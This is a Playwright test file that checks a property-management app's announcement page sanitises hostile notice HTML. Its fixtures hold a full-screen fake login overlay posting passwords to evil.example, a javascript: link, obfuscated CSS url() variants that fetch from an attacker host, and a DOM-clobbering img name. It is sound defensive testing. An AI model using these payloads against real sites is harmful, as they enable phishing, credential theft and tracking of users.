import { expect, test, topPage, type Fixtures } from './fixtures'
import { openSignedIn } from './communityPages'

const LIST = 'pagesA/index/noticeAnnouncement/noticeList'
const DETAIL = 'pagesA/index/noticeAnnouncement/announcementDetails'

// A notice written to pass for the app: a full-screen cover with a fake sign-in form on it.
const HOSTILE =
  '<div style="position:fixed;inset:0;z-index:99999;background:rgb(255, 255, 255)">' +
  '<form action="https://evil.example/steal"><p>登录已过期</p><input type="password" name="pwd"><button>登录</button></form>' +
  '</div>' +
  '<p style="color: rgb(255, 0, 0); font-size: 20px;"><b>停水通知</b></p>' +
  '<p><a href="https://ex.example/notice">详情</a> <a href="#/pages/my/my">我的</a> <a href="javascript:alert(1)">脚本</a></p>' +
  '<p><img src="/files/statics/feedback-1.png" width="2000"></p>'

/** Whichever notice is opened comes with this content. */
const answerNotice = (fixtures: Fixtures, content: string) =>
  fixtures.script({
    path: '/api/estate/v2/notice/detail',
    json: { code: 200, msg: '操作成功', data: { noticeId: 501, noticeTitle: '停水', createBy: '物业客服', content } },
  })

test('a notice cannot cover the page, ask for a password or navigate the app away', async ({
  page,
  context,
  fixtures,
}) => {
  await answerNotice(fixtures, HOSTILE)
  await context.route('https://ex.example/**', (route) => route.fulfill({ contentType: 'text/html', body: 'outside' }))
  await openSignedIn(page, LIST)
  await topPage(page).locator('.notice-list__row').first().click()
  await expect(topPage(page)).toHaveAttribute('data-route', DETAIL)
  const content = topPage(page).locator('.article-detail__content')
  await expect(content).toContainText('停水通知')

  await expect(page.locator('form, input[type="password"]')).toHaveCount(0)
  await expect(content.getByRole('button')).toHaveCount(0)
  // The cover stays inside the text and beneath the bar.
  const box = (await content.boundingBox())!
  const cover = (await content.locator('div').first().boundingBox())!
  expect(cover.y).toBeGreaterThanOrEqual(box.y)
  expect(cover.y + cover.height).toBeLessThanOrEqual(box.y + box.height + 0.5)
  const back = topPage(page).getByRole('button', { name: '返回' })
  const atBack = await back.evaluate((el) => {
    const r = el.getBoundingClientRect()
    return el.contains(document.elementFromPoint(r.x + r.width / 2, r.y + r.height / 2))
  })
  expect(atBack).toBe(true)

  // Formatting stays: colour, size, bold, the picture at the text's width.
  const first = content.locator('p').filter({ hasText: '停水通知' })
  await expect(first).toHaveCSS('color', 'rgb(255, 0, 0)')
  await expect(first).toHaveCSS('font-size', '20px')
  await expect(first.locator('b')).toHaveCount(1)
  const picture = (await content.locator('img').boundingBox())!
  expect(picture.width).toBeLessThanOrEqual(box.width)

  // Only the outside link is a link, and it opens a window of its own with no way back to ours.
  await expect(content.getByRole('link')).toHaveCount(1)
  await expect(content.getByText('我的')).toBeVisible()
  const appAddress = page.url()
  const popup = page.waitForEvent('popup')
  await content.getByRole('link', { name: '详情' }).click()
  const opened = await popup
  expect(opened.url()).toBe('https://ex.example/notice')
  expect(await opened.evaluate(() => window.opener)).toBeNull()
  await opened.close()
  await content.getByText('我的').click()
  await content.getByText('脚本').click()
  expect(page.url()).toBe(appAddress)
  await expect(topPage(page)).toHaveAttribute('data-route', DETAIL)

  await back.click()
  await expect(topPage(page)).toHaveAttribute('data-route', LIST)
})

// Every spelling of a style that would fetch from another site, in Chromium's own reading.
const FETCHING =
  '<div style="background:url(https://evil.example/a.png) rgb(255, 0, 0);height:20px">a</div>' +
  '<div style="background-image:u\\rl(https://evil.example/b.png);height:20px">b</div>' +
  '<div style="background-image:\\75 rl(https://evil.example/c.png);height:20px">c</div>' +
  '<div style="background-image:/**/URL(https://evil.example/d.png);height:20px">d</div>' +
  '<div style="background-image:image-set(&quot;https://evil.example/e.png&quot; 1x);height:20px">e</div>' +
  '<div style="background-image:-webkit-image-set(url(https://evil.example/f.png) 1x);height:20px">f</div>' +
  '<div style="--bg:url(https://evil.example/g.png);background-image:var(--bg);height:20px">g</div>' +
  '<div style="--bg:u\\rl(https://evil.example/j.png);background-image:var(--bg);height:20px">j</div>' +
  '<ul style="list-style:url(https://evil.example/h.png)"><li>h</li></ul>' +
  '<p style="cursor:url(https://evil.example/i.cur), auto">i</p>' +
  '<img src="/files/statics/feedback-1.png" name="BarcodeDetector" alt="图">'

test('a notice style fetches nothing from another site, and its picture takes no window property', async ({
  page,
  context,
  fixtures,
}) => {
  await answerNotice(fixtures, FETCHING)
  const fetched: string[] = []
  await context.route('https://evil.example/**', (route) => {
    fetched.push(route.request().url())
    return route.fulfill({ contentType: 'image/png', body: '' })
  })
  await openSignedIn(page, LIST)
  const windowProperty = () =>
    page.evaluate(() => String((window as unknown as Record<string, unknown>).BarcodeDetector))
  const before = await windowProperty()
  await topPage(page).locator('.notice-list__row').first().click()
  const content = topPage(page).locator('.article-detail__content')
  await expect(content.locator('img')).toHaveJSProperty('complete', true)
  await expect(content.locator('div').first()).toHaveCSS('background-color', 'rgb(255, 0, 0)')
  // Two frames later every box has been styled and painted, and would have asked for its picture.
  await page.evaluate(() => new Promise((done) => requestAnimationFrame(() => requestAnimationFrame(done))))
  expect(fetched).toEqual([])
  expect(await windowProperty()).toBe(before)
})
